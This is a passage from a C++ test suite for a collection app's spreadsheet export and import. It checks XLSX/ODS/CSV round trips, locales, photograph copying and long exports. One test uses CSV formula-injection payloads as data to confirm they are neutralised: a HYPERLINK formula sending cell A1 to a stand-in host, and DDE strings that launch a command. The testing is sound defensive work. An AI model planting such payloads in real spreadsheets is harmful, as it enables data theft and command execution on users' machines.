/*
 * Exports a small test collection with SpreadsheetExport and checks the XLSX, ODS and CSV files
 * from outside: Python readers and ssconvert parse them, SpreadsheetImport brings them back, and
 * the photograph folder and any leftover files are listed. The fixtures first fill the database
 * through CItem and plain SQL. A test then exports, reads the file, and compares it with what was
 * stored or with a dump taken beforehand. The fixture's item count has to follow every insert and
 * delete, since the export helper compares it with the count the export reports. Tests that change
 * the default or thread locale put the earlier one back, because it would otherwise reach the
 * tests that run after them.
 */
#include "SpreadsheetFixture.h"

#include "data/CItem.h"
#include "platform/spreadsheet/SpreadsheetFile.h"
#include "spreadsheet/CsvFormulas.h"
#include "spreadsheet/SpreadsheetExport.h"
#include "spreadsheet/SpreadsheetImport.h"

#include "../../platform/spreadsheet/OutsidePython.h"
#include "platform/core/ComError.h"
#include "platform/db/Connection.h"
#include "support/FileSizeLimit.h"

#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <array>
#include <clocale>
#include <cstdio>
#include <locale.h>
#include <optional>
#include <string>

using platform::spreadsheet::SpreadsheetFormat;

namespace {

// Base for the tests on a small, richly filled collection, and itself extended by
// ExportedPhotographsTest. Fill makes the rows, Export writes them and checks the item count, and
// ImportInto reads the file back. A test that adds or deletes items has to keep m_items in step,
// or Export fails its own check.
class SpreadsheetExportTest : public spreadsheettest::SpreadsheetFixture {
protected:
    void SetUp() override
    {
        // The base set-up has to come first: Fill needs the collection, the connection and the
        // file folder that the fixture provides.
        SpreadsheetFixture::SetUp();
        Fill();
    }
    // Three items with every field, a current valuation, costs and photographs.
    void Fill()
    {
        // Each call returns the ID of the list row, and that ID is what the items store. The
        // exported sheet is expected to show the text instead, for example "LNER" under "Railway
        // company".
        const qint32 lner = AddListValue(QStringLiteral("Category"), QStringLiteral("LNER"));
        const qint32 type = AddListValue(QStringLiteral("SubCategory"), QStringLiteral("Pacific"));
        const qint32 gauge = AddListValue(QStringLiteral("Medium"), QStringLiteral("OO"));
        const qint32 shelf = AddListValue(QStringLiteral("Location"), QStringLiteral("Shelf 2"));
        const qint32 hornby = AddListValue(QStringLiteral("Artists"), QStringLiteral("Hornby"));
        const qint32 insurance = AddListValue(QStringLiteral("ValuationTypes"), QStringLiteral("Auction estimate"));
        // The three items differ on purpose so that a gap in one column falls on a different row
        // than a gap in another. Item 1 is complete. Item 2 has no alarm code or sale details, a
        // zero depth and the archived mark. Item 3 has no category, units or sale details, and a
        // blank date.
        for (int i = 1; i <= 3; ++i) {
            CItem item;
            item.BeginEdit();
            item.SetCollectionID(m_collection);
            item.SetTitle(QStringLiteral("Flying Scotsman %1").arg(i));
            item.SetInventoryNumber(QStringLiteral("INV-00%1").arg(i));
            item.SetAlarmCode(i == 2 ? QString() : QStringLiteral("R%1").arg(3000 + i));
            item.SetCategory(i == 3 ? 0 : lner);
            item.SetSubCategory(type);
            item.SetMedium(gauge);
            item.SetLocation(i == 2 ? 999 : shelf);  // 999: a list row deleted since
            item.SetArtist(hornby);
            // Item 3 gets a single blank rather than an empty string, so the export also meets a
            // date that has length but no digits.
            item.SetOriginalDate(i == 3 ? QStringLiteral(" ") : QStringLiteral("19230224"));
            item.SetOriginalDateAnnual(i == 1);
            // In binary floating point 0.1 + 0.2 is 0.30000000000000004, not 0.3. An export that
            // rounded to 15 or 16 digits would bring back a different number, and the round trip
            // would then count the item as updated.
            item.SetDimensionsHeight(i == 3 ? 0.1 + 0.2 : 0.1 * i);
            item.SetDimensionsWidth(12.75);
            item.SetDimensionsDepth(i == 2 ? 0 : 1e-3);
            item.SetDimensionsUnits(i == 3 ? QString() : QStringLiteral("cm"));
            // The semicolon and the quotation marks both have a meaning in a CSV file, so this
            // text comes back whole only if the field is quoted and its inner quotes are doubled.
            item.SetDimensionsDetails(QStringLiteral("boxed; \"mint\""));
            item.SetGeneralNotes(QStringLiteral("Line one\nLine two, with a comma"));
            item.SetHistoryNotes(QStringLiteral("Built at Doncaster"));
            item.SetSaleDetails(i == 1 ? QStringLiteral("Bought 1990") : QString());
            item.SetArchived(i == 2);
            item.ApplyEdit();
            // Item 3 is left without a valuation or costs, so its cells in those columns start
            // empty. The test with amounts stored as text relies on this: the rows it inserts are
            // then the only ones the item has.
            if (i != 3) {
                // Raw currency values count ten-thousandths, so 12345678 is 1234.5678. All four
                // decimals are used, and a cell rounded to pence would be noticed. The date is
                // stored with blanks behind its eight digits.
                Cn().Execute(QStringLiteral("INSERT INTO ValuationHistory (PennetID, ValuationDate, ValuationType, "
                                            "ValuationPresent, Amount, Variance, VarianceReference) VALUES (?, ?, ?, "
                                            "-1, ?, 0, 0)"),
                             {item.ID(), QStringLiteral("20240501       "), insurance,
                              QVariant::fromValue(platform::Currency::FromRaw(12345678))});
                // Two cost rows for one item make the export add them up. The budgets 1000000 and
                // 5 give 1000005, which is 100.0005, and the actual costs 99900 and 0 give 9.99.
                // The tiny second budget shows up only if the sum keeps its fourth decimal.
                Cn().Execute(
                    QStringLiteral("INSERT INTO CostSchedule (PennetID, CreatedDate, FollowUpDate, Budget, Actual) "
                                   "VALUES (?, '20230101', '', ?, ?), (?, '20230301', '', ?, ?)"),
                    {item.ID(), QVariant::fromValue(platform::Currency::FromRaw(1000000)),
                     QVariant::fromValue(platform::Currency::FromRaw(99900)), item.ID(),
                     QVariant::fromValue(platform::Currency::FromRaw(5)), QVariant::fromValue(platform::Currency())});
            }
            // Only item 1 has photographs, two of them, and the second is the default (-1). An
            // export that listed them merely in the order of insertion would put the wrong one
            // first.
            for (int p = 1; p <= (i == 1 ? 2 : 0); ++p) {
                const QString path = m_files.filePath(QStringLiteral("photo %1-%2.jpg").arg(i).arg(p));
                Picture(path);
                Cn().Execute(QStringLiteral("INSERT INTO Photographs (PennetID, Title, Path, Notes, PhotoDescription, "
                                            "DefaultPhoto) VALUES (?, 'p', ?, '(none)', '(none)', ?)"),
                             {item.ID(), path, p == 2 ? -1 : 0});
            }
        }
    }
    // Writes the whole collection to a file in the fixture's folder and returns its path. The
    // count is checked with EXPECT, so a wrong one is reported while the caller still gets the
    // path and goes on to examine the file.
    QString Export(SpreadsheetFormat format, const QString& name, const QLocale& locale = QLocale::c(),
                   bool plain = false)
    {
        SpreadsheetExport::Options options;
        options.path = m_files.filePath(name);
        options.format = format;
        options.locale = locale;
        options.plainNumbers = plain;
        EXPECT_EQ(SpreadsheetExport::Run(m_collection, options, nullptr).items, m_items);
        return options.path;
    }
    // The file brought in as the wizard brings it: a CSV file's guarded
    // texts unguarded, the key the one it offers first.
    SpreadsheetImport::Result ImportInto(qint32 collection, const QString& path, const QLocale& locale,
                                         const QString& photographFolder = QString())
    {
        // The format is asked of the opened file and not passed in by the caller. The guards have
        // to come off before the sheet is handed to SpreadsheetImport, otherwise a guarded title
        // would differ from the stored one by its apostrophe and count as a change.
        platform::spreadsheet::SpreadsheetFile file(path);
        platform::spreadsheet::Sheet sheet = file.ReadSheet(0);
        if (file.Format() == SpreadsheetFormat::Csv)
            CsvFormulas::TakeOffGuards(sheet);
        SpreadsheetImport import(collection, sheet);
        import.GuessMapping();
        // A mapping of -1 stands for a column with no field. GuessMapping sees only the header
        // texts the export wrote, so this check fails when a caption is changed on the export side
        // and the import no longer recognises it.
        EXPECT_FALSE(import.Mapping().contains(-1)) << "every exported column maps back";
        import.Settings().locale = file.Format() == SpreadsheetFormat::Csv
                                       ? SpreadsheetImport::LocaleForCsv(file.Delimiter(), locale)
                                       : locale;
        import.Settings().duplicateKey = import.PreferredKey();
        import.Settings().duplicates = SpreadsheetImport::Duplicates::Update;
        import.Settings().addNewListValues = true;
        import.Settings().photographFolder = photographFolder;
        import.Prepare();
        // Every problem that Prepare finds is a failure, with one exception: a value that is not
        // in a list is accepted when the rows go into another collection. Going back into their
        // own collection, the texts should all be in the lists already. This has to be read after
        // Prepare and before Run.
        for (const auto& p : import.Problems())
            if (p.kind != SpreadsheetImport::ProblemKind::NotInList || collection == m_collection)
                ADD_FAILURE() << p.row << " " << p.column.toStdString() << ": " << p.text.toStdString();
        return import.Run(nullptr);
    }
    // An item made as Add makes it, with no inventory number.
    qint32 AddItem(const QString& title, const QString& inventoryNumber, const QString& notes = QString())
    {
        // The ID is read after ApplyEdit, once the row has been saved. Raising m_items here keeps
        // the expected count right for any later Export, however many items a test adds.
        CItem item;
        item.BeginEdit();
        item.SetCollectionID(m_collection);
        item.SetTitle(title);
        item.SetInventoryNumber(inventoryNumber);
        item.SetGeneralNotes(notes);
        item.ApplyEdit();
        ++m_items;
        return item.ID();
    }
    // Starts at the three items Fill creates. Tests that empty the Items table with SQL set it to
    // 0 themselves, since only AddItem keeps count.
    int m_items = 3;
};

TEST_F(SpreadsheetExportTest, WorkbooksReadBackTypedInOpenpyxlAndOdfpyUnderTheCaptions)
{
    // The script prints every cell as a pair of type and text, so the test can tell a real number
    // or date from a text that looks like one. For XLSX a "d" is appended when openpyxl takes the
    // cell for a date. For ODS the stored value is preferred to the displayed paragraphs, which
    // keeps the display format out of the comparison.
    const QString script = QStringLiteral(R"(
import sys, json
path = sys.argv[1]
rows = []
if path.endswith(".xlsx"):
    import openpyxl
    for row in openpyxl.load_workbook(path).worksheets[0].iter_rows():
        rows.append([[c.data_type + ("d" if c.is_date else ""), "" if c.value is None else str(c.value)] for c in row])
else:
    from odf.opendocument import load
    from odf.table import Table, TableRow, TableCell
    from odf import teletype
    for tr in load(path).spreadsheet.getElementsByType(Table)[0].getElementsByType(TableRow):
        rows.append([[c.getAttribute("valuetype") or "", c.getAttribute("value") or c.getAttribute("datevalue") or
                      "\n".join(teletype.extractText(p) for p in c.childNodes)] for c in tr.getElementsByType(TableCell)])
print(json.dumps(rows))
)");
    for (const auto& [format, name] : {std::pair{SpreadsheetFormat::Xlsx, QStringLiteral("out.xlsx")},
                                       std::pair{SpreadsheetFormat::Ods, QStringLiteral("out.ods")}}) {
        SCOPED_TRACE(name.toStdString());
        const auto [code, out] = testsupport::RunPython(script, {Export(format, name)});
        ASSERT_EQ(code, 0) << out.toStdString();
        const QJsonArray rows = QJsonDocument::fromJson(out.toUtf8()).array();
        // One header row and the three items of Fill. ASSERT stops here because the checks below
        // index into these rows.
        ASSERT_EQ(rows.size(), 4);
        QStringList headers;
        for (const auto& cell : rows[0].toArray())
            headers << cell.toArray()[1].toString();
        EXPECT_EQ(headers.mid(0, 4), (QStringList{QStringLiteral("Model"), QStringLiteral("Railway company"),
                                                  QStringLiteral("Type"), QStringLiteral("Manufacturer")}));
        EXPECT_EQ(headers.size(), 27)
            << "the nineteen fields, the valuation, the costs, the photographs and the Railkeep ID";
        // The first data row is item 1, the only one with every field, a valuation, costs and
        // photographs, so each column looked up below has something in it.
        const QJsonArray first = rows[1].toArray();
        // Cells are found by header text, not by position, so adding or moving a column does not
        // disturb these checks. The result is the script's pair: element 0 is the type and element
        // 1 the text.
        const auto cell = [&](const QString& header) { return first[headers.indexOf(header)].toArray(); };
        const bool xlsx = format == SpreadsheetFormat::Xlsx;
        EXPECT_EQ(cell(QStringLiteral("Current Valuation"))[0].toString(),
                  xlsx ? QStringLiteral("n") : QStringLiteral("float"));
        EXPECT_EQ(cell(QStringLiteral("Current Valuation"))[1].toString(), QStringLiteral("1234.5678"));
        EXPECT_EQ(cell(QStringLiteral("Cost Budget"))[1].toString(),
                  xlsx ? QStringLiteral("100.0005") : QStringLiteral("100.0005"));
        // In a workbook openpyxl reports the data type "d", and the script appends another "d" for
        // a date, hence "dd". A date written as text would give "s", and a bare serial number "n".
        EXPECT_EQ(cell(QStringLiteral("Date made"))[0].toString(),
                  xlsx ? QStringLiteral("dd") : QStringLiteral("date"));
        EXPECT_TRUE(cell(QStringLiteral("Date made"))[1].toString().startsWith(QLatin1String("1923-02-24")));
        EXPECT_EQ(cell(QStringLiteral("Valuation Type"))[1].toString(), QStringLiteral("Auction estimate"));
        EXPECT_EQ(cell(QStringLiteral("Railway company"))[1].toString(), QStringLiteral("LNER"));
        EXPECT_EQ(cell(QStringLiteral("Notes"))[1].toString(), QStringLiteral("Line one\nLine two, with a comma"));
        // The second photograph is the default, so it has to be followed by the separator: it
        // comes first in the cell, with the other behind it.
        EXPECT_TRUE(cell(QStringLiteral("Photographs"))[1].toString().contains(QLatin1String("photo 1-2.jpg;")));
        EXPECT_EQ(cell(QStringLiteral("Railkeep ID"))[0].toString(),
                  xlsx ? QStringLiteral("n") : QStringLiteral("float"));
        // Rows go out in the order of their IDs, so the first data row carries the lowest one.
        EXPECT_EQ(cell(QStringLiteral("Railkeep ID"))[1].toString(),
                  Value(QStringLiteral("SELECT MIN(ID) FROM Items")).toString());
    }
}

// Exported and brought back as an update, nothing stored changes; brought
// into an empty collection, the same items, values and photographs.
TEST_F(SpreadsheetExportTest, ARoundTripChangesNothing)
{
    // One way of writing the file: the format, the file name (which also names the trace and the
    // copy's collection), the locale used both for writing and as the default, and whether numbers
    // are written plain.
    struct Case {
        SpreadsheetFormat format;
        const char* name;
        QLocale locale;
        bool plain;
    };
    // The German locale occurs twice, once with its own decimal comma and once with plain numbers.
    // The import has to work out from the file's delimiter which of the two it has, as ImportInto
    // does through LocaleForCsv.
    const Case cases[] = {
        {SpreadsheetFormat::Xlsx, "trip.xlsx", QLocale::c(), false},
        {SpreadsheetFormat::Ods, "trip.ods", QLocale::c(), false},
        {SpreadsheetFormat::Csv, "trip-us.csv", QLocale(QLocale::English, QLocale::UnitedStates), false},
        {SpreadsheetFormat::Csv, "trip-de.csv", QLocale(QLocale::German, QLocale::Germany), false},
        {SpreadsheetFormat::Csv, "trip-plain.csv", QLocale(QLocale::German, QLocale::Germany), true},
    };
    // Notes brought from a Windows program end their lines in CR LF; items
    // made with Add have no inventory number, and come back by their Railkeep
    // ID, one of six digits (written "123,456" in an English CSV file).
    Cn().Execute(QStringLiteral("UPDATE sqlite_sequence SET seq = 123455 WHERE name = 'Items'"));
    const qint32 tender = AddItem(QStringLiteral("Tender"), QString());
    AddItem(QStringLiteral("Coach"), QString());
    // SQLite hands out the stored sequence value plus one, so 123455 gives 123456. Without this
    // the IDs would stay at one or two digits, and a group separator inside an ID would go
    // untested.
    ASSERT_EQ(tender, 123456);
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // The notes are set again on every pass, before the dump and the file bytes are taken, so
        // this write is part of the starting state and cannot be mistaken for one made by the
        // import.
        CItem note;
        note.Load(tender, false, false);
        note.BeginEdit();
        note.SetGeneralNotes(QStringLiteral("Line one\r\nLine two\r\n\r\nLine four"));
        note.ApplyEdit();
        const QStringList before = Dump(m_collection);
        const QByteArray bytes = FileBytes();
        // A default-constructed QLocale is a copy of the current default, so it has to be made
        // before setDefault replaces that default.
        const QLocale saved;
        QLocale::setDefault(c.locale);
        const QString path = Export(c.format, QString::fromLatin1(c.name), c.locale, c.plain);
        const auto result = ImportInto(m_collection, path, c.locale);
        // The three items of Fill plus Tender and Coach. Every one must be matched and found
        // equal: an item that was not matched would be counted as added, and one with a value
        // altered on the way as updated.
        EXPECT_EQ(result.unchanged, 5);
        EXPECT_EQ(result.updated + result.added, 0);
        EXPECT_EQ(Dump(m_collection).join(QLatin1Char('\n')).toStdString(),
                  before.join(QLatin1Char('\n')).toStdString());
        // Stricter than comparing dumps: rewriting a row with the same values would leave the dump
        // alike but could still change the database file. The bytes were taken before the export,
        // so the export must not write to it either.
        EXPECT_TRUE(FileBytes() == bytes) << "nothing was written";

        // Each pass gets a collection of its own, named after the case, so no copy from an earlier
        // pass can be matched here.
        const qint32 empty = qint32(testsupport::AddCollectionRows(Cn(), QString::fromLatin1(c.name), 4, 4));
        EXPECT_EQ(ImportInto(empty, path, c.locale).added, 5);
        // The item whose location names no row has none in the copy: both read as no location.
        const QStringList copied = Dump(empty);
        EXPECT_EQ(copied.size(), before.size());
        // Going only to the shorter length lets a difference in size be reported by the check
        // above without reading past the end of either list.
        for (qsizetype i = 0; i < std::min(copied.size(), before.size()); ++i)
            EXPECT_EQ(copied[i].toStdString(), before[i].toStdString());
        // Only EXPECT checks stand between setDefault and this line. An ASSERT there would leave
        // the test on failure and hand the case's locale on to the tests after it.
        QLocale::setDefault(saved);
    }
}

TEST_F(SpreadsheetExportTest, TheShownItemsAndTheirPhotographsBesideTheSheet)
{
    // Chooses item 1 alone by its ID. With exportAll off, itemIds decides which rows go out, and
    // the photograph count follows the same choice.
    SpreadsheetExport::Options options;
    options.path = m_files.filePath(QStringLiteral("shown.xlsx"));
    options.exportAll = false;
    options.itemIds = {Value(QStringLiteral("SELECT MIN(ID) FROM Items")).toInt()};
    options.copyPhotographs = true;
    const auto result = SpreadsheetExport::Run(m_collection, options, nullptr);
    EXPECT_EQ(result.items, 1);
    EXPECT_EQ(result.photographsCopied, 2);
    const QDir folder(SpreadsheetExport::PhotographFolderFor(options.path));
    // The default photograph gets the bare inventory number and the next one "-2". In the sorted
    // listing "INV-001-2.jpg" still comes first, because a hyphen sorts before a full stop.
    EXPECT_EQ(folder.entryList(QDir::Files),
              (QStringList{QStringLiteral("INV-001-2.jpg"), QStringLiteral("INV-001.jpg")}));
    // The header and the one chosen item.
    EXPECT_EQ(platform::spreadsheet::SpreadsheetFile(options.path).ReadSheet(0).rows.size(), 2);
}

// Two items of one inventory number, or of two that differ only in a
// character a file name cannot hold: each photograph keeps a file of its
// own, and the count is the files written.
TEST_F(SpreadsheetExportTest, PhotographsOfEqualInventoryNumbersAreCopiedUnderNamesOfTheirOwn)
{
    // Fill's two photographs of item 1 would otherwise be copied too and upset both the file names
    // and the count.
    Cn().Execute(QStringLiteral("DELETE FROM Photographs"));
    Cn().Execute(QStringLiteral("UPDATE Items SET InventoryNumber = 'INV-001' WHERE InventoryNumber = 'INV-002'"));
    AddItem(QStringLiteral("Slash"), QStringLiteral("INV/9"));
    AddItem(QStringLiteral("Underscore"), QStringLiteral("INV_9"));
    // One photograph an item, told apart by its width.
    QList<int> widths;
    // The query leaves out INV-003, so four items get a picture: the two that now share INV-001,
    // then INV/9 and INV_9. Ordering by ID makes widths[0] to widths[3] follow the order in which
    // the export meets them.
    Cn().ForEachRow(QStringLiteral("SELECT ID FROM Items WHERE InventoryNumber <> 'INV-003' ORDER BY ID"), {},
                    [&](const platform::db::Connection::RowView& row) {
                        const QString path = m_files.filePath(QStringLiteral("source %1.jpg").arg(widths.size()));
                        // The list's length serves as the counter, so the widths run 4, 5, 6, 7
                        // beside "source 0.jpg" to "source 3.jpg". The path above is built before
                        // the append, which is why the file numbers start at 0.
                        widths << 4 + int(widths.size());
                        QImage image(widths.last(), 4, QImage::Format_RGB32);
                        image.fill(Qt::blue);
                        ASSERT_TRUE(image.save(path));
                        Cn().Execute(QStringLiteral("INSERT INTO Photographs (PennetID, Title, Path, Notes, "
                                                    "PhotoDescription, DefaultPhoto) VALUES (?, 'p', ?, '(none)', "
                                                    "'(none)', -1)"),
                                     {row.Field(0), path});
                    });
    ASSERT_EQ(widths.size(), 4);
    SpreadsheetExport::Options options;
    options.path = m_files.filePath(QStringLiteral("equal.ods"));
    options.format = SpreadsheetFormat::Ods;
    options.copyPhotographs = true;
    const auto result = SpreadsheetExport::Run(m_collection, options, nullptr);
    const QDir folder(result.photographFolder);
    const QStringList files = folder.entryList(QDir::Files, QDir::Name);
    // The slash in INV/9 becomes an underscore, so its name meets that of INV_9, and the later
    // item gets " (2)". A blank sorts before a full stop, so the numbered name stands ahead of the
    // plain one in each pair.
    EXPECT_EQ(files, (QStringList{QStringLiteral("INV-001 (2).jpg"), QStringLiteral("INV-001.jpg"),
                                  QStringLiteral("INV_9 (2).jpg"), QStringLiteral("INV_9.jpg")}));
    EXPECT_EQ(result.photographsCopied, files.size());
    // Each file is its own item's photograph, the earlier item's under the plain name.
    const auto width = [&](const QString& name) { return QImage(folder.filePath(name)).width(); };
    EXPECT_EQ(width(QStringLiteral("INV-001.jpg")), widths[0]);
    EXPECT_EQ(width(QStringLiteral("INV-001 (2).jpg")), widths[1]);
    EXPECT_EQ(width(QStringLiteral("INV_9.jpg")), widths[2]);
    EXPECT_EQ(width(QStringLiteral("INV_9 (2).jpg")), widths[3]);
}

// A CSV text a spreadsheet would run as a formula goes out behind an
// apostrophe (read back by Python's own CSV reader) and comes back as it was;
// numbers, negative ones too, stay numbers.
TEST_F(SpreadsheetExportTest, CsvTextsThatReadAsFormulasGoOutAsTextAndComeBackUnchanged)
{
    // The first four begin with a character that starts a formula. The last three are the awkward
    // neighbours: an apostrophe already before such a sign, an apostrophe before an ordinary
    // letter, and a dash in the middle of a text.
    const QStringList titles = {QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"),
                                QStringLiteral("+cmd|' /C calc'!A0"),
                                QStringLiteral("@SUM(1+1)"),
                                QStringLiteral("-2+3+cmd|' /C calc'!A0"),
                                QStringLiteral("'=already marked"),
                                QStringLiteral("'plain apostrophe"),
                                QStringLiteral("Plain - with a dash")};
    for (const QString& title : titles)
        AddItem(title, QString());
    // A negative number begins with a minus sign as well. It has to go out as -2.5 without an
    // apostrophe, which shows that the guard goes by the kind of cell and not merely by its first
    // character.
    Cn().Execute(QStringLiteral("UPDATE Items SET DimensionsHeight = -2.5 WHERE InventoryNumber = 'INV-001'"));
    const QStringList before = Dump(m_collection);
    const QString path = Export(SpreadsheetFormat::Csv, QStringLiteral("formulas.csv"), QLocale::c(), true);
    const QString script = QStringLiteral(R"(
import sys, csv, json
with open(sys.argv[1], newline="", encoding="utf-8-sig") as f:
    rows = list(csv.reader(f))
model = rows[0].index("Model")
height = rows[0].index("Height")
print(json.dumps({"titles": [r[model] for r in rows[1:]], "height": rows[1][height]}))
)");
    const auto [code, out] = testsupport::RunPython(script, {path});
    ASSERT_EQ(code, 0) << out.toStdString();
    const QJsonObject read = QJsonDocument::fromJson(out.toUtf8()).object();
    EXPECT_EQ(read.value(QStringLiteral("height")).toString(), QStringLiteral("-2.5"));
    const QJsonArray written = read.value(QStringLiteral("titles")).toArray();
    // The three items of Fill come first and the titles follow in the order they were added, so
    // titles[i] is found at written[3 + i].
    ASSERT_EQ(written.size(), 3 + titles.size());
    // "'=already marked" gets a second apostrophe. If it went out as it stands, the import would
    // take its own apostrophe for a guard and drop it. "'plain apostrophe" needs none, because no
    // formula sign follows the apostrophe and the import leaves such a text alone.
    const QStringList expected = {QStringLiteral("'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"),
                                  QStringLiteral("'+cmd|' /C calc'!A0"),
                                  QStringLiteral("'@SUM(1+1)"),
                                  QStringLiteral("'-2+3+cmd|' /C calc'!A0"),
                                  QStringLiteral("''=already marked"),
                                  QStringLiteral("'plain apostrophe"),
                                  QStringLiteral("Plain - with a dash")};
    for (qsizetype i = 0; i < expected.size(); ++i)
        EXPECT_EQ(written[3 + i].toString(), expected[i]);
    const auto result = ImportInto(m_collection, path, QLocale::c());
    // Ten items: three from Fill and the seven titles. A guard left on, or one apostrophe too many
    // taken off, would turn up here as an update.
    EXPECT_EQ(result.unchanged, m_items);
    // Texts no item field keeps at its start (a tab, a carriage return), and apostrophes before a sign.
    for (const QString& text : {QStringLiteral("\t=1"), QStringLiteral("\r+1"), QStringLiteral("''-1"),
                                QStringLiteral("'"), QStringLiteral("''"), QStringLiteral("it's")}) {
        // Guarding may leave a text alone, as with "it's", but its result must not read as a
        // formula, and Unguarded has to undo exactly what was done. "''-1" tests that a run of
        // apostrophes before a sign loses one and no more.
        EXPECT_FALSE(CsvFormulas::ReadsAsFormula(CsvFormulas::Guarded(text))) << text.toStdString();
        EXPECT_EQ(CsvFormulas::Unguarded(CsvFormulas::Guarded(text)), text);
    }
    EXPECT_EQ(Dump(m_collection).join(QLatin1Char('\n')).toStdString(), before.join(QLatin1Char('\n')).toStdString());
}
}  // namespace

namespace {

// A valuation whose amount is stored as a text that is no number goes out as
// that text, and a cost entry like it leaves the item's totals empty: the
// rest of the collection is exported, not refused.
TEST_F(SpreadsheetExportTest, AnAmountStoredAsTextGoesOutAsItsTextAndLeavesTheTotalsEmpty)
{
    const QVariant third = Value(QStringLiteral("SELECT ID FROM Items WHERE InventoryNumber = 'INV-003'"));
    Cn().Execute(QStringLiteral("INSERT INTO ValuationHistory (PennetID, ValuationDate, ValuationType, "
                                "ValuationPresent, Amount, Variance, VarianceReference) VALUES (?, '20240501', 0, -1, "
                                "'about 40 pounds', 0, 0)"),
                 {third});
    // The budget is no number while the actual cost is a good 5. The checks below expect both
    // totals to be empty, so one unreadable entry also withholds the sum of the other column.
    Cn().Execute(QStringLiteral("INSERT INTO CostSchedule (PennetID, CreatedDate, FollowUpDate, Budget, Actual) VALUES "
                                "(?, '20230101', '', 'n/a', 5)"),
                 {third});
    const auto sheet =
        platform::spreadsheet::SpreadsheetFile(Export(SpreadsheetFormat::Xlsx, QStringLiteral("t.xlsx"))).ReadSheet(0);
    ASSERT_EQ(sheet.rows.size(), 4);
    // Looks up a cell of the last row, INV-003, by its header. value() gives a default cell when
    // the row is shorter than the header, so trailing empty cells that the reader does not return
    // are still handled.
    const auto cell = [&](const QString& header) {
        for (qsizetype c = 0; c < sheet.rows[0].size(); ++c)
            if (sheet.rows[0][c].text == header)
                return sheet.rows[3].value(c);
        return platform::spreadsheet::SheetCell();
    };
    // The kind is checked as well as the text, since a number cell could not carry these words and
    // the column otherwise holds numbers.
    EXPECT_EQ(cell(QStringLiteral("Current Valuation")).kind, platform::spreadsheet::SheetCell::Kind::Text);
    EXPECT_EQ(cell(QStringLiteral("Current Valuation")).text, QStringLiteral("about 40 pounds"));
    EXPECT_TRUE(cell(QStringLiteral("Cost Budget")).IsEmpty());
    EXPECT_TRUE(cell(QStringLiteral("Cost Actual")).IsEmpty());
    EXPECT_EQ(sheet.rows[1].value(0).text, QStringLiteral("Flying Scotsman 1")) << "the other items go out";
}

}  // namespace

namespace {

// A collection longer than the rows an export reads ahead of its writing,
// with texts of every kind: the exported rows are written on a thread of
// their own while the next items are read.
class LongExportTest : public spreadsheettest::SpreadsheetFixture {
protected:
    // Has to stay larger than the number of rows the export reads ahead, and large enough for
    // every format to grow past 32 KB, or the tests that limit the file size would see the export
    // succeed.
    static constexpr int kItems = 1500;

    void SetUp() override
    {
        SpreadsheetFixture::SetUp();
        // All the items are saved inside one transaction, which spares the database a separate
        // commit for each of the 1500 saves.
        platform::db::Transaction transaction(Cn());
        for (int i = 0; i < kItems; ++i) {
            CItem item;
            item.BeginEdit();
            item.SetCollectionID(m_collection);
            item.SetTitle(Title(i));
            // The number is padded to five digits, so item 7 is INV-00007 and sorting by inventory
            // number gives the same order as sorting by ID.
            item.SetInventoryNumber(QStringLiteral("INV-%1").arg(i, 5, 10, QLatin1Char('0')));
            item.SetGeneralNotes(Notes(i));
            item.ApplyEdit();
        }
        transaction.Commit();
    }
    // ASCII, accented and non-Latin letters, characters XML escapes.
    static QString Title(int i)
    {
        // The titles repeat every four items and the notes every three. Since 3 and 4 share no
        // factor, each of the twelve combinations of title and notes turns up within any twelve
        // items in a row.
        switch (i % 4) {
        case 0:
            return QStringLiteral("Engine %1").arg(i);
        case 1:
            return QStringLiteral("Größe %1 <O & K>").arg(i);
        case 2:
            return QStringLiteral("\u6a5f\u95a2\u8eca %1").arg(i);
        default:
            return QStringLiteral("\"Coronation\" %1").arg(i);
        }
    }
    // Empty, several lines, and long.
    static QString Notes(int i)
    {
        if (i % 3 == 0)
            return QString();
        if (i % 3 == 1)
            return QStringLiteral("Line one of %1\nLine two; with a comma, too").arg(i);
        // For item 5 the sentence and its blank are 23 characters, so forty of them make 920. The
        // last blank is trimmed off because saving an item trims its texts, and the expected text
        // has to equal what is stored.
        return QStringLiteral("A long note on item %1. ").arg(i).repeated(40).trimmed();
    }
    // Unlike the helper of the other fixture, this takes a full path and always uses the C locale.
    // It is for exports that run to the end, since it expects all kItems to be reported.
    QString Export(SpreadsheetFormat format, const QString& path, const std::function<bool(int, int)>& progress = {})
    {
        SpreadsheetExport::Options options;
        options.path = path;
        options.format = format;
        options.locale = QLocale::c();
        EXPECT_EQ(SpreadsheetExport::Run(m_collection, options, progress).items, kItems);
        return path;
    }
};

// Title and notes are compared for each row at its own position, so a row lost, doubled or swapped
// between the reading and the writing thread is found. The script widens repeated ODS cells by
// their repeat count, because a run of equal cells may be stored once and the columns after it
// would otherwise shift. A row shorter than the header counts as having empty cells at its end.
TEST_F(LongExportTest, EveryItemGoesOutWholeAndInOrderInEveryFormat)
{
    // The title and the notes of each row, by the columns' headers.
    const QString script = QStringLiteral(R"(
import sys, json, csv
path = sys.argv[1]
if path.endswith(".xlsx"):
    import openpyxl
    rows = [["" if v is None else str(v) for v in row]
            for row in openpyxl.load_workbook(path, read_only=True).worksheets[0].iter_rows(values_only=True)]
elif path.endswith(".ods"):
    from odf.opendocument import load
    from odf.table import Table, TableRow, TableCell
    from odf import teletype
    rows = []
    for tr in load(path).spreadsheet.getElementsByType(Table)[0].getElementsByType(TableRow):
        row = []
        for c in tr.getElementsByType(TableCell):
            text = "\n".join(teletype.extractText(p) for p in c.childNodes)
            row += [text] * int(c.getAttribute("numbercolumnsrepeated") or 1)
        rows.append(row)
else:
    with open(path, newline="", encoding="utf-8-sig") as f:
        rows = list(csv.reader(f))
title, notes = rows[0].index("Model"), rows[0].index("Notes")
print(json.dumps([[r[title] if title < len(r) else "", r[notes] if notes < len(r) else ""] for r in rows[1:]]))
)");
    // Built from the same functions that filled the database, in the same order, so row i of the
    // file must equal entry i.
    QStringList expected;
    for (int i = 0; i < kItems; ++i)
        expected << Title(i) + QLatin1Char('|') + Notes(i);
    for (const auto& [format, name] : {std::pair{SpreadsheetFormat::Xlsx, QStringLiteral("long.xlsx")},
                                       std::pair{SpreadsheetFormat::Ods, QStringLiteral("long.ods")},
                                       std::pair{SpreadsheetFormat::Csv, QStringLiteral("long.csv")}}) {
        SCOPED_TRACE(name.toStdString());
